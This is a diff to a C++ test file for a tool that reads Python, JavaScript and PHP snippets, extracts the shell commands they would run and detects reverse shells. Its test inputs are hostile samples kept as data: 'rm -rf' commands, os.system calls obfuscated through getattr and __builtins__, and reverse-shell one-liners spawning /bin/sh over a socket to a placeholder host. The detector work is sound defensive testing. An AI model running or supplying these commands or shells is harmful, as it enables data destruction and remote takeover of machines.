@@ -43,7 +43,18 @@ TEST(Programs, LibraryCallsBecomeCommandLines) {
       {py, "import os; os.system(cmd)", {}, false},
       {py, "import os; os.system(f'rm {x}')", {}, false},
       {py, "import os; threading.Thread(target=os.system, args=('id',))", {}, false},
-      {py, "exec('x')", {}, false},
+      // Code built from a literal is read as code; code built at run time cannot be.
+      {py, "exec('x')", {}, true},
+      {py, "exec(\"import os; os.system('id')\")", {"id"}, true},
+      {py, "eval(compile(src, 'f', 'exec'))", {}, false},
+      {py, "exec(code)", {}, false},
+      // Functions named at run time: read when the name is a literal, else not.
+      {py, "getattr(__import__('os'), 'sys' + 'tem')('rm -rf ~')", {"rm -rf ~"}, true},
+      {py, "import os; getattr(os, 'system')('id')", {"id"}, true},
+      {py, "import os; getattr(os, name)('id')", {}, false},
+      {py, "import os; os.__dict__['system']('id')", {"id"}, true},
+      {py, "globals()['__builtins__'].__import__('os').system('id')", {"id"}, true},
+      {py, "__builtins__.__dict__['__import__']('os').popen('id')", {"id"}, true},
       {py, "import os; os.system(*args)", {}, false},
       {py, "print(1", {}, false},
       {js, "require('child_process').execSync('rm -rf /')", {"rm -rf /"}, true},
@@ -59,8 +70,12 @@ TEST(Programs, LibraryCallsBecomeCommandLines) {
        true},
       {js, "require('fs/promises').rm('d')", {"rm -f d"}, true},
       {js, "require('child_process').exec(`rm ${x}`)", {}, false},
-      {js, "eval('1')", {}, false},
-      {js, "new Function('return 1')()", {}, false},
+      {js, "eval('1')", {}, true},
+      {js, "new Function('return 1')()", {}, true},
+      {js, "eval(\"require('child_process').execSync('id')\")", {"id"}, true},
+      {js, "eval(atob(x))", {}, false},
+      {js, "require('child_process')['execSync']('id')", {"id"}, true},
+      {js, "const m = 'exec' + 'Sync'; require('child_process')[m]('id')", {}, false},
       {js, "console.log('child_process')", {}, true},
   };
   for (const Case& c : cases) {
@@ -68,6 +83,24 @@ TEST(Programs, LibraryCallsBecomeCommandLines) {
     EXPECT_EQ(read.lines, c.lines) << c.code;
     EXPECT_EQ(read.unreadable.empty(), c.readable) << c.code << ": " << read.unreadable;
   }
+}
+
+// A socket and a shell handed to it: the program is a reverse shell, whatever it runs.
+TEST(Programs, SocketsHandedAShellConnectIt) {
+  const Language py = Language::Python;
+  EXPECT_TRUE(read_program(py,
+                           "import socket,os,pty;s=socket.socket();s.connect(('h',1));"
+                           "[os.dup2(s.fileno(),f) for f in (0,1,2)];pty.spawn('/bin/sh')")
+                  .connects_shell);
+  EXPECT_TRUE(read_program(py,
+                           "import socket,subprocess;s=socket.create_connection(('h',1));"
+                           "subprocess.call(['/bin/sh','-i'],stdin=s.fileno())")
+                  .connects_shell);
+  EXPECT_FALSE(read_program(py, "import socket; print(socket.gethostname())").connects_shell);
+  EXPECT_FALSE(read_program(py, "import os; os.system('sh -c true')").connects_shell);
+  EXPECT_TRUE(read_program(Language::Other, "$s=fsockopen('h',1);exec('/bin/sh -i <&3');")
+                  .connects_shell);
+  EXPECT_FALSE(read_program(Language::Other, "print system('ls')").connects_shell);
 }
 
 // Deep expressions are read without recursion, and bounded.
